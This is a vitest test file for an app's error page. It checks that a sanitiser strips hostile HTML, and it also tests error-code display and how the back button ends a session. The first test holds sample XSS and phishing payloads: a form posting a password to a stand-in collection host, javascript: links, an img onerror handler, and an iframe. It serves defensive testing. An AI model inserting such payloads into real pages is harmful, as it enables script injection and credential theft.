// @vitest-environment jsdom
// jsdom rather than happy-dom: the sanitiser is maintained against it, and happy-dom would let a
// wrong result pass.
import { describe, expect, it } from "vitest";
import { ANDROID, createTestApp } from "../../../testing/testApp";

/**
 * The error page exists only with the same-device mode, so each test starts the app with that
 * option.
 */
const oneDeviceApp = () => createTestApp({}, ANDROID, { oneDevice: true });

describe("the error page", () => {
  it("shows a hostile portal text as formatted text, with no form, field, button, picture or link", () => {
    const t = oneDeviceApp();
    t.errorPage?.prepareView(
      '<p>Bitte <b>erneut</b> anmelden:</p><form action="https://elsewhere.example/collect" method="post">' +
        '<input type="password" name="pin"><button>Senden</button></form>' +
        '<svg><a href="javascript:alert(1)"><text>Hier</text></a></svg><img src="x" onerror="alert(1)">' +
        '<a href="javascript:alert(1)">Weiter</a><style>body{display:none}</style><iframe src="https://elsewhere.example"></iframe>',
      110,
    );
    // The elements are looked up by their data-mark, the same hook the page's own view uses.
    const message = document.querySelector('[data-mark="errorPage.message"]') as HTMLElement;
    expect(
      message.querySelectorAll("form, input, button, svg, img, a, style, iframe, [onerror], [href]").length,
    ).toBe(0);
    // The bold element must survive as an element: a sanitiser that flattened the text would pass
    // the count above but fail here.
    expect(message.querySelector("b")?.textContent).toBe("erneut");
    expect(message.textContent).toContain("Bitte erneut anmelden:");
  });
});

describe("error page of the same-device mode", () => {
  // The code line appears for a telling code such as 110 only; 80, the general default, and a
  // missing code leave it empty while the message still shows.
  it.each([
    [110, "(Fehlercode: 110)"],
    [80, ""],
    [null, ""],
  ])("code %s shows %j", (code, line) => {
    const t = oneDeviceApp();
    t.errorPage?.prepareView("Vorgang <b>abgelaufen</b>", code);
    const page = document.getElementById("errorPage");
    expect(page?.querySelector('[data-mark="errorPage.code"]')?.textContent).toBe(line);
    expect(page?.querySelector('[data-mark="errorPage.message"]')?.textContent).toContain("abgelaufen");
  });

  it("the back button and 'Zurück zum Browser' end the same-device session", () => {
    const t = oneDeviceApp();
    let active = true;
    const seen: string[] = [];
    // The stubs replace methods on the session object the page already holds; they take effect
    // because the page calls them through that object at the time of the press.
    Object.assign(t.oneDeviceSession ?? {}, {
      isActive: () => active,
      quit: () => {
        seen.push("quit");
        active = false;
      },
      openErrorReturnPage: () => seen.push("return"),
    });
    // Prepared twice on purpose: a click handler added per preparation would report "return" twice
    // and exit three times in all.
    t.errorPage?.prepareView("Fehler", 110);
    t.errorPage?.prepareView("Fehler", 110);
    t.shell.backButton.handler();
    (document.querySelector('[data-mark="backToBrowser.error.view"]') as HTMLElement).click();
    // The back button quits the active session and exits once; the link then opens the return page
    // and exits a second time, hence two exits.
    expect(seen).toEqual(["quit", "return"]);
    expect(t.ports.device.exits).toBe(2);
  });
});
